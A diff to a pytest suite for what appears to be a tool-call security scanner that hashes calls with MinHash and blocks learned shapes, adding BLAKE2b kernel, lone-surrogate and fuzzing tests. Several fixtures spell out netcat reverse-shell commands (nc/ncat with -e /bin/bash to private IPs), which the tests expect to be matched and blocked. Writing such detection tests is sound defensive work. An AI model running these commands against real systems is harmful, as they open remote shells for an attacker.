@@ -5,6 +5,7 @@ import collections
 import hashlib
 import json
 import logging
+import random
 import re
 import subprocess
 import sys
@@ -183,6 +184,44 @@ def test_every_slot_hash_is_hashlibs(text):
     assert MinHasher().signature({text}) == reference_signature([text])
 
 
+def hashlib_digests(data, first_slot, count):
+    return [int.from_bytes(hashlib.blake2b(data, digest_size=8,
+                                           salt=slot.to_bytes(16, "little")).digest(), "little")
+            for slot in range(first_slot, first_slot + count)]
+
+
+KERNELS = ccm._blake2b_kernels()
+# Every length around the first three 128-byte block edges: BLAKE2b keeps the
+# last block back for the final compression, so these take different paths.
+EDGE_LENGTHS = sorted({0, 1, 2, 7, 8, 9, 63, 64, 65, 1000}
+                      | {edge + step for edge in (127, 255, 383) for step in range(3)})
+
+
+def test_the_portable_kernel_is_always_there_and_the_widest_is_used():
+    assert KERNELS[0] == "portable"
+    data = b"cmd= nc"
+    assert MinHasher(8).signature(["cmd= nc"]) == tuple(
+        min(value, TOP_BIT) for value in ccm._salted_blake2b(data, 0, 8, KERNELS[-1]))
+    with pytest.raises(ValueError):
+        ccm._salted_blake2b(data, 0, 8, "neon-on-x86")
+
+
+@pytest.mark.parametrize("kernel", KERNELS)
+def test_every_kernel_is_hashlib_on_block_edges_and_random_input(kernel):
+    rng = random.Random(26)
+    for length in EDGE_LENGTHS:
+        data = bytes(rng.getrandbits(8) for _ in range(length))
+        # counts that fill the vector lanes exactly, leave a partial pass, or use one lane
+        for first_slot, count in ((0, 64), (5, 11), (65530, 6), (251, 1)):
+            assert ccm._salted_blake2b(data, first_slot, count, kernel) == \
+                hashlib_digests(data, first_slot, count), (length, first_slot, count)
+    for _ in range(40):
+        data = rng.randbytes(rng.randint(0, 600))
+        first_slot = rng.randrange(65536 - 64)
+        assert ccm._salted_blake2b(data, first_slot, 64, kernel) == \
+            hashlib_digests(data, first_slot, 64)
+
+
 def test_salts_past_the_first_byte_are_hashlibs():
     assert MinHasher(65536).signature(["cmd= nc"]) == reference_signature(["cmd= nc"], 65536)
 
@@ -198,19 +237,28 @@ def test_signature_of_a_call_is_the_hashlib_reference(call):
         assert MinHasher(num_perm).signature(shingle_set) == reference_signature(shingle_set, num_perm)
 
 
-def test_lone_surrogates_fail_as_the_host_encoder_does():
-    surrogate_shingles = shingles(normalize_tool_call("t", "A\udc80B  x \ud83d\ude00"))
-    with_surrogates = [t for t in surrogate_shingles if "\udc80" in t or "\ud83d" in t]
-    assert with_surrogates
+def surrogatepass_signature(texts, num_perm=64):
+    """The reference hasher with lone surrogates written as their three bytes."""
+    slots = [TOP_BIT] * num_perm
+    for text in texts:
+        data = text.encode("utf-8", "surrogatepass")
+        for slot in range(num_perm):
+            salt = slot.to_bytes(2, "little") + bytes(14)
+            value = int.from_bytes(hashlib.blake2b(data, digest_size=8, salt=salt).digest(), "little")
+            slots[slot] = min(slots[slot], value)
+    return tuple(slots) if texts else (0,) * num_perm
+
+
+def test_lone_surrogates_hash_as_their_surrogatepass_bytes():
+    surrogate_shingles = shingles(normalize_tool_call("t", "A\udc80B  x \ud83d\ude00 \ud800"))
+    with_surrogates = [t for t in surrogate_shingles if re.search("[\ud800-\udfff]", t)]
+    assert len(with_surrogates) > 3
     for text in with_surrogates:
-        with pytest.raises(UnicodeEncodeError) as expected:
-            text.encode("utf-8")
-        with pytest.raises(UnicodeEncodeError) as raised:
-            MinHasher().signature([text])
-        assert raised.value.args == expected.value.args
-    clean = surrogate_shingles.difference(with_surrogates)
-    assert clean
-    assert MinHasher().signature(clean) == reference_signature(clean)
+        assert MinHasher().signature([text]) == surrogatepass_signature([text])
+    assert MinHasher().signature(surrogate_shingles) == surrogatepass_signature(surrogate_shingles)
+    # a surrogate pair stays two code points: it hashes as two three-byte forms, not as the
+    # four bytes of the character it would stand for
+    assert MinHasher().signature(["\ud83d\ude00"]) != MinHasher().signature(["\U0001f600"])
 
 
 def test_signatures_agree_across_threads():
@@ -234,8 +282,8 @@ def test_signature_ignores_order_and_repeats():
 
 
 def test_signature_errors():
-    with pytest.raises(UnicodeEncodeError):
-        MinHasher().signature({"ok", "\ud800"})
+    with pytest.raises(AttributeError):
+        MinHasher().signature([b"bytes have no encode"])
     with pytest.raises(OverflowError):
         MinHasher(65537).signature({"a"})
     assert MinHasher(65537).signature(set()) == (0,) * 65537
@@ -378,11 +426,39 @@ def test_failing_learn_leaves_the_store_as_it_was():
     learner = StructuralToolCallLearner(seed_baseline=False)
     learner.learn(*REVERSE_SHELL, "x")
     before = learner.to_dict()
-    with pytest.raises(UnicodeEncodeError):
-        learner.learn("run", {"cmd": "nc \ud800"}, "x")
-    with pytest.raises(UnicodeEncodeError):
-        learner.match("run", {"cmd": "nc \ud800"})
+    with pytest.raises(AttributeError):
+        learner.learn(7, {"cmd": "nc -e sh 10.0.0.1 99"}, "x")
     assert learner.to_dict() == before
+
+
+def fuzzed_call(rng, surrogates):
+    pool = "abc /|;:=.-0123456789é☃𝄞\t" + ("\ud800\udbff\udc00\udfff" if surrogates else "")
+    text = lambda: "".join(rng.choice(pool) for _ in range(rng.randint(0, 40)))
+    args = {text(): text() for _ in range(rng.randint(0, 5))}
+    args["nested"] = [text(), {"cmd": text()}]
+    return rng.choice(["run", "deploy", "tool\udfff" if surrogates else "tool"]), args
+
+
+def test_calls_with_lone_surrogates_learn_match_and_seed():
+    learner = StructuralToolCallLearner(seed_baseline=False)
+    call = ("run_shell", {"cmd": "nc \ud800 10.0.0.5 4444 -e /bin/bash"})
+    learner.add_benign("read_file", {"path": "\udfff/etc/hosts"})
+    assert learner.learn(*call, "reverse_shell").reason == "learned"
+    variant = learner.match("run", {"command": "ncat \ud800 10.9.9.9 8443 -e /bin/zsh"})
+    assert variant.matched and variant.score == 1.0 and variant.category == "reverse_shell"
+    assert learner.match("run", {"command": "nc \udc00 10.0.0.5 4444 -e /bin/bash"}).score < 1.0
+
+
+def test_fuzzed_calls_hash_as_the_reference_does():
+    # Without lone surrogates the bytes are strict UTF-8, so every earlier signature stands.
+    rng = random.Random(25)
+    learner = StructuralToolCallLearner(seed_baseline=False)
+    for surrogates in (False, True) * 30:
+        sig, minhash = learner._mh(*fuzzed_call(rng, surrogates))
+        texts = shingles(sig)
+        if not surrogates:
+            assert minhash == reference_signature(texts)
+        assert minhash == surrogatepass_signature(texts)
 
 
 # --- exported store ------------------------------------------------------
@@ -476,3 +552,14 @@ def test_engine_learns_and_blocks_a_tool_call_shape():
     assert outcome.learned
     assert blocked.verdict == "BLOCK" and blocked.categories == ["reverse_shell"]
     assert allowed.verdict == "ALLOW"
+
+
+def test_engine_scans_a_tool_call_with_a_lone_surrogate():
+    async def main():
+        engine = Tessaron()
+        await engine.initialize()
+        engine.learner.learn_tool_call("run_shell", {"cmd": "nc \ud800 10.0.0.5 4444 -e /bin/bash"},
+                                       "reverse_shell")
+        return await engine.scan_tool_call("run", {"command": "nc \ud800 10.9.9.9 8443 -e /bin/sh"})
+
+    assert asyncio.run(main()).verdict == "BLOCK"
